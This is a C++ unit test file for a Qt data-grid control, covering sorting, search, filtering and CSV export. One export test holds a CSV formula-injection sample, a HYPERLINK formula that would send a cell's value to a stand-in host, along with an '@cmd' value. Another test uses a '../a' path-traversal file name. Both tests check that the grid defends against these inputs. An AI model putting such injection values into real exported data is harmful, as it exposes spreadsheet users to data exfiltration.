// Sorting, search, filter and the CSV export.

#include "GridFixture.h"

#include "platform/sys/Folders.h"
#include "platform/vb/Constants.h"

#include <QDir>
#include <QFile>
#include <QLineEdit>

using namespace palvo;
using namespace palvo::controls;

namespace {

// Checks what the grid does with its rows as a whole: sorting them by column type, finding and
// filtering them by text, and writing them to a CSV file. The tests fill the grid with
// tab-separated rows, make one call and compare the shown cells, the row numbers or the bytes of
// the file. Direction 2 sorts ascending, 1 descending, 0 stops sorting and -1 steps through the
// cycle. The export tests share one file on the desktop and script the answer to the message box
// before each export, because the box is raised inside that call.
class Sorting : public GridTest {};

TEST_F(Sorting, ByTypeOfColumn)
{
    g->AddColumn("Num", 500, 4, ZeroDave::dtNumeric);
    g->AddColumn("Date", 500, 4, ZeroDave::dtDate);
    g->AddColumn("Paid", 500, 4, ZeroDave::dtCheckBox);
    g->AddColumn("Text");
    rows({"10\t05/03/2024\t0\tbeta", "9\t\t1\tAlpha", "word\t01/12/2023\t1\talpha", "2\tnot a date\t0\tGamma"});

    g->Sort(0, 2);
    // Numbers compare by value, so 9 stands before 10, and a text that is no number lands below 2.
    EXPECT_EQ(column(0), QStringList({"word", "2", "9", "10"}));
    g->Sort(0, 1);
    EXPECT_EQ(column(0), QStringList({"10", "9", "2", "word"}));

    g->Sort(1, 2);
    EXPECT_EQ(column(1).mid(2), QStringList({"01/12/2023", "05/03/2024"}));
    // An empty cell and an unreadable date both sort below the real dates. Their order between
    // themselves is left open, so either may come first.
    EXPECT_TRUE(QStringList({"", "not a date"}).contains(column(1)[0]));
    g->Sort(1, 1);
    EXPECT_EQ(column(1).mid(0, 2), QStringList({"05/03/2024", "01/12/2023"}));

    g->Sort(2, 2);
    // Ascending puts the checked rows on top, not the unchecked ones.
    EXPECT_TRUE(g->CellChecked(0, 2));
    EXPECT_TRUE(g->CellChecked(1, 2));
    EXPECT_FALSE(g->CellChecked(2, 2));

    // Text ignores case, and equal keys keep the order they stood in.
    g->Sort(0, 0);
    g->Sort(3, 2);
    EXPECT_EQ(column(3), QStringList({"Alpha", "alpha", "beta", "Gamma"}));
    g->Sort(3, 1);
    // Descending turns the groups round but not the tied pair: Alpha still stands above alpha.
    EXPECT_EQ(column(3), QStringList({"Gamma", "beta", "Alpha", "alpha"}));
}

TEST_F(Sorting, HeaderCycleAndTheAddingOrder)
{
    g->AddColumn("Name");
    rows({"b", "c", "a"});
    g->AddRow("d", 1);   // inserted in the middle: storage order b c a d, shown b d c a
    GridEvents ev(*g);
    g->Sort(0, -1);
    EXPECT_EQ(column(0), QStringList({"a", "b", "c", "d"}));
    EXPECT_EQ(a->sortState(0), 2);
    g->Sort(0, -1);
    EXPECT_EQ(column(0), QStringList({"d", "c", "b", "a"}));
    g->Sort(0, -1);
    // The third step restores the order in which rows were added, not the order shown before
    // sorting: "d" was inserted at position 1 but was added last, so it ends up last.
    EXPECT_EQ(column(0), QStringList({"b", "c", "a", "d"}));
    EXPECT_EQ(a->sortColumn1(), -1);
    // The step that takes the sort away raises the event too, which makes three.
    EXPECT_EQ(ev.count("SortComplete"), 3);

    g->Clear();
    ev.log.clear();
    g->Sort(0, 2);
    // Sorting an empty grid raises no completion event.
    EXPECT_EQ(ev.count("SortComplete"), 0);
}

TEST_F(Sorting, SecondKeyOrdersRunsOfEqualFirstText)
{
    g->AddColumn("Group");
    g->AddColumn("Amount", 500, 4, ZeroDave::dtNumeric);
    rows({"B\t1", "A\t3", "B\t2", "A\t1", "a\t5"});
    g->Sort(0, 2, 1, 1);
    EXPECT_EQ(column(0), QStringList({"A", "A", "a", "B", "B"}));
    // The second key works within runs of exactly equal first text. "A" and "a" tie in the first
    // sort, which ignores case, but form separate runs here: 3 and 1 go descending for "A", and 5
    // stands alone for "a".
    EXPECT_EQ(column(1), QStringList({"3", "1", "5", "2", "1"}));
    // The remembered second column still applies, in the first column's direction.
    g->Sort(0, 2, -1, -1);
    EXPECT_EQ(column(1), QStringList({"1", "3", "5", "1", "2"}));
}

TEST_F(Sorting, TheCurrentRowFollowsItsRecord)
{
    g->AddColumn("Name");
    rows({"b", "c", "a"});
    g->setRow(1);   // "c"
    GridEvents ev(*g);
    g->Sort(0, 2);
    // The current row is tied to the record: "c" moves from row 1 to row 2, and the selection
    // moves with it.
    EXPECT_EQ(g->Row(), 2);
    EXPECT_EQ(g->CellText(-1, 0), "c");
    EXPECT_EQ(g->SelectedCount(), 1);
    EXPECT_TRUE(g->RowSelected(2));
    // The current column is not kept through a sort.
    EXPECT_EQ(g->Col(), -1);

    g->Clear();
    rows({"b", "a"});
    g->Sort(0, 2);
    EXPECT_EQ(g->CellText(g->Row(), 0), "b");   // the row added first
}

TEST_F(Sorting, CustomColumnsAskTheHost)
{
    g->AddColumn("Custom", 500, 4, ZeroDave::dtCustomSort);
    rows({"x", "xxx", "xx"});
    QStringList asked;
    QObject::connect(g, &ZeroDave::CustomSort, [&](bool& ascending, int& col, QString& v1, QString& v2, bool& swap) {
        // Records the flag and column the host is given: direction 2 arrives as 0 and direction 1
        // as 1.
        asked << QStringLiteral("%1 %2").arg(ascending).arg(col);
        swap = v1.size() > v2.size();
    });
    g->Sort(0, 2);
    // Under direction 2, asking for a swap when the first text is longer puts the longest on top.
    EXPECT_EQ(column(0), QStringList({"xxx", "xx", "x"}));
    ASSERT_FALSE(asked.isEmpty());
    // Just the first question is compared, since how many pairs are asked about depends on the
    // sorting method.
    EXPECT_EQ(asked.first(), "0 0");
    asked.clear();
    g->Sort(0, 1);
    EXPECT_EQ(asked.first(), "1 0");
}

TEST_F(Sorting, ARefusedCommitStopsTheSort)
{
    g->AddColumn("Name");
    rows({"b", "a"});
    g->setAllowEdit(true);
    // Cancelling here refuses the commit. Sort tries to commit the open edit first and gives up
    // when that fails, leaving the rows as they were and raising no event.
    QObject::connect(g, &ZeroDave::AfterEdit, [](int, int, QString&, bool& cancel) { cancel = true; });
    g->ForceCellEdit(0, 0);
    ASSERT_TRUE(g->EditPending());
    g->txtEdit()->setText("z");
    GridEvents ev(*g);
    g->Sort(0, 2);
    EXPECT_EQ(column(0), QStringList({"b", "a"}));
    EXPECT_EQ(ev.count("SortComplete"), 0);
}

class Search : public GridTest {};

TEST_F(Search, FindItemByMode)
{
    g->AddColumn("Name");
    rows({"Adams", "Smith", "Taylor", ""});
    struct Case {
        const char* text;
        int mode;
        bool matchCase;
        int start;
        int found;
    };
    // A start row past the end begins again at row 0 (start 9 finds Adams), but a search does not
    // wrap round: from row 1 Adams is missed. Empty text finds nothing, even though row 3 is
    // empty. Mode 1 takes the first row that sorts after the text, so "b" gives Smith.
    const Case cases[] = {
        {"smith", 0, false, 0, 1},   {"smith", 0, true, 0, -1},  {"sm", 4, false, 0, 1},
        {"b", 1, false, 0, 1},       {"ayl", 2, false, 0, 2},    {"Ad", 5, false, 0, 0},
        {"lor", 6, false, 0, 2},     {"Adams", 0, false, 9, 0},  {"Adams", 0, false, 1, -1},
        {"Adams", 3, false, 0, -1},  {"Adams", 7, false, 0, -1}, {"", 0, false, 0, -1},
    };
    for (const Case& c : cases)
        EXPECT_EQ(g->FindItem(QString::fromLatin1(c.text), 0, c.mode, c.matchCase, c.start), c.found)
            << c.text << " mode " << c.mode;
    g->RemoveRow(1);
    EXPECT_EQ(g->FindItem("sm", 0, 4), -1);   // "Taylor" sorts after but begins with another letter
    g->setRowVisible(0, false);
    EXPECT_EQ(g->FindItem("adams"), 0);       // hidden rows are found too
    // A column number that does not exist gives "not found".
    EXPECT_EQ(g->FindItem("adams", -2), -1);
}

TEST_F(Search, FilterHidesAndFilterOffShows)
{
    g->AddColumn("Name");
    rows({"Adams", "", "Smith", "Sam", "Taylor", "Sue", "Ann"});
    struct Case {
        int mode;
        QStringList visible;
    };
    auto visible = [&] {
        QStringList v;
        for (int r = 0; r < g->Rows(); ++r)
            if (g->RowVisible(r))
                v << g->CellText(r, 0);
        return v;
    };
    // With an empty text the mode decides everything: 2 hides just the empty row, 1 and 5 keep all
    // seven, 3 and 4 hide all.
    const Case empties[] = {
        {2, {"Adams", "Smith", "Sam", "Taylor", "Sue", "Ann"}},
        {4, {}},
        {1, {"Adams", "", "Smith", "Sam", "Taylor", "Sue", "Ann"}},
        {5, {"Adams", "", "Smith", "Sam", "Taylor", "Sue", "Ann"}},
        {3, {}},
    };
    for (const Case& c : empties) {
        g->FilterOn("", 0, c.mode);
        EXPECT_EQ(visible(), c.visible) << "mode " << c.mode;
        g->FilterOff();
    }
    // The last argument is the first row tested. Rows 0 to 4 stay visible though Adams and Taylor
    // do not begin with "s"; Sue in row 5 matches and Ann in row 6 is hidden.
    g->FilterOn("s", 0, 5, false, 5);
    EXPECT_EQ(visible(), QStringList({"Adams", "", "Smith", "Sam", "Taylor", "Sue"}));
    g->FilterOff();
    g->FilterOn("S", 0, 5);
    g->FilterOn("m", 0, 6);
    EXPECT_EQ(visible(), QStringList({"Sam"}));
    g->FilterOff();
    g->setRowVisible(4, false);
    // Turning the filter off also shows a row that was hidden by hand, so all seven come back.
    g->FilterOff();
    EXPECT_EQ(visible().size(), 7);
}

TEST_F(Search, FilterOffBringsTheCurrentRowToTheTop)
{
    g->AddColumn("Name");
    for (int i = 0; i < 60; ++i)
        g->AddRow(QString::number(i));
    g->setRedraw(true);
    g->setRow(30);
    // Keeps 3 and 30 to 39, so the current row stays visible under the filter. Once the filter is
    // off, row 30 is scrolled to the top.
    g->FilterOn("3", 0, 5);
    g->FilterOff();
    EXPECT_EQ(a->scrollValue(1), 30);
}

class Export : public GridTest {
protected:
    void SetUp() override
    {
        GridTest::SetUp();
        // Records the path instead of launching a program. The opener is static and captures this
        // fixture, so TearDown has to reset it before the object goes away.
        ZeroDave::setFileOpener([this](const QString& path) {
            opened << path;
            return true;
        });
        QDir().mkpath(sys::DesktopFolder());
    }
    void TearDown() override
    {
        ZeroDave::setFileOpener({});
        // Every test here uses the same file name, so a file left behind could be read by the next
        // test.
        QFile::remove(path());
        GridTest::TearDown();
    }
    static QString path() { return QDir(sys::DesktopFolder()).filePath("a.csv"); }
    static QByteArray read()
    {
        // Opened without text mode, so the line breaks are compared byte for byte. A file that
        // cannot be opened gives an empty array, which then fails the comparison.
        QFile f(path());
        if (!f.open(QIODevice::ReadOnly))
            return QByteArray();
        QByteArray b = f.readAll();
        EXPECT_TRUE(b.startsWith("\xEF\xBB\xBF"));
        // Drops the three bytes of the UTF-8 byte order mark.
        return b.mid(3);
    }
    void members()
    {
        g->setCaption("Members");
        g->AddColumn("Name");
        g->AddColumn("Amount", 500, 4, ZeroDave::dtNumeric);
        g->AddColumn("Paid", 500, 4, ZeroDave::dtCheckBox);
        g->setTotalsLineCaption(1, "Total");
        rows({"Ravi\t1200.50\tTrue", "Anu\t300\tFalse"});
    }
    QStringList opened;
};

TEST_F(Export, WritesTheGridToTheDesktopAndOffersToOpenIt)
{
    members();
    g->setTotalsLineShow(true);
    boxes.answer("File a.csv was saved to your desktop.\r\nDo you want to open it?", vb::vbYes);
    g->ExportGrid("a", true, false, false);
    // Every field is followed by a comma, the last one too, and the totals line ends without a
    // line break. The cell keeps its typed form 1200.50, which the replace puts in, while the
    // total is computed and printed as 1500.5.
    EXPECT_EQ(read(), QByteArray("Members\r\nName,Amount,Paid,\r\nRavi,1200.5,-1,\r\nAnu,300,0,\r\n,Total 1500.5,,")
                          .replace("1200.5,", "1200.50,"));
    EXPECT_EQ(boxes.last().style, vb::vbYesNo | vb::vbQuestion);
    EXPECT_EQ(opened, QStringList({path()}));
}

TEST_F(Export, QuotesFieldsThatHoldCommasQuotesOrLineBreaks)
{
    g->AddColumn("Amount, Rs");
    g->AddColumn("Note");
    g->AddColumn("Hidden", 500, 4, 0, "", "", 4, false, 0, false);
    rows({"1,234.50\tsays \"hi\"\tsecret", "2\ttwo\r\nlines\tx"});
    g->setRowVisible(0, false);
    boxes.answer(vb::vbNo);
    g->ExportGrid("a", true, true);
    // With both flags true the hidden column is left out of the header and the rows, and the
    // hidden row leaves an empty line. With both false, below, everything is written.
    EXPECT_EQ(read(), QByteArray("\"Amount, Rs\",Note,\r\n\r\n2,\"two\r\nlines\",\r\n"));
    EXPECT_TRUE(opened.isEmpty());

    boxes.answer(vb::vbNo);
    g->ExportGrid("a", false, false);
    // A quote inside a field is doubled and the whole field is quoted.
    EXPECT_EQ(read(), QByteArray("\"Amount, Rs\",Note,Hidden,\r\n\"1,234.50\",\"says \"\"hi\"\"\",secret,\r\n"
                                 "2,\"two\r\nlines\",x,\r\n"));
}

TEST_F(Export, ATextThatWouldRunAsAFormulaIsWrittenAsText)
{
    g->AddColumn("Name");
    g->AddColumn("Amount", 500, 4, ZeroDave::dtNumeric);
    rows({"=HYPERLINK(\"http://example.invalid/?\"&A1,\"Open\")\t-500", "@cmd\t-1,200.50", "-2+3\t+12"});
    boxes.answer(vb::vbNo);
    g->ExportGrid("a", true, true);
    // Text that starts like a formula gets a leading apostrophe, which goes inside the quotes if
    // the field needs them. The signed numbers -500, -1,200.50 and +12 stay as they are, but -2+3
    // is no number and is marked.
    EXPECT_EQ(read(), QByteArray("Name,Amount,\r\n"
                                 "\"'=HYPERLINK(\"\"http://example.invalid/?\"\"&A1,\"\"Open\"\")\",-500,\r\n"
                                 "'@cmd,\"-1,200.50\",\r\n"
                                 "'-2+3,+12,\r\n"));
}

TEST_F(Export, AverageIsOverTheRows)
{
    g->AddColumn("Amount", 500, 4, ZeroDave::dtNumeric);
    g->setTotalsLineColAvg(0, true);
    g->setTotalsLineShow(true);
    rows({"1", "2", "3", "6"});
    boxes.answer(vb::vbNo);
    g->ExportGrid("a");
    // The sum 12 over 4 rows gives 3.
    EXPECT_TRUE(read().endsWith("\r\n3,"));
}

TEST_F(Export, NoRowsAndBadCheckBoxText)
{
    g->AddColumn("Paid", 500, 4, ZeroDave::dtCheckBox);
    {
        QFile f(path());
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        // An export without rows must leave an existing file untouched, so it is given known
        // content first.
        f.write("kept");
    }
    boxes.answer("No grid rows to export.", vb::vbOK);
    g->ExportGrid("a");
    EXPECT_EQ(boxes.last().style, vb::vbInformation);
    QFile f(path());
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    EXPECT_EQ(f.readAll(), QByteArray("kept"));
    f.close();

    rows({"True", ""});
    boxes.answer(vb::vbOK);
    g->ExportGrid("a", true, false, false);
    EXPECT_EQ(boxes.last().title, "ZeroDave.Export");
    // An empty check box text cannot be converted and raises error 13, a type mismatch in Visual
    // Basic.
    EXPECT_TRUE(boxes.last().text.startsWith("Error# 13\r\n"));
    EXPECT_EQ(boxes.last().style, vb::vbCritical);
    // The header and the row before the failure remain in the file; nothing of the failing row
    // does.
    EXPECT_EQ(read(), QByteArray("Paid,\r\n-1,\r\n"));
}

TEST_F(Export, ANameThatIsNoFileName)
{
    g->AddColumn("A");
    rows({"x"});
    boxes.answer(vb::vbOK);
    // This name would lead out of the desktop folder. The export reports an error and creates no
    // file there.
    g->ExportGrid("../a");
    EXPECT_EQ(boxes.last().title, "ZeroDave.Export");
    EXPECT_FALSE(QFile::exists(QDir(sys::DesktopFolder()).filePath("../a.csv")));
}

} // namespace
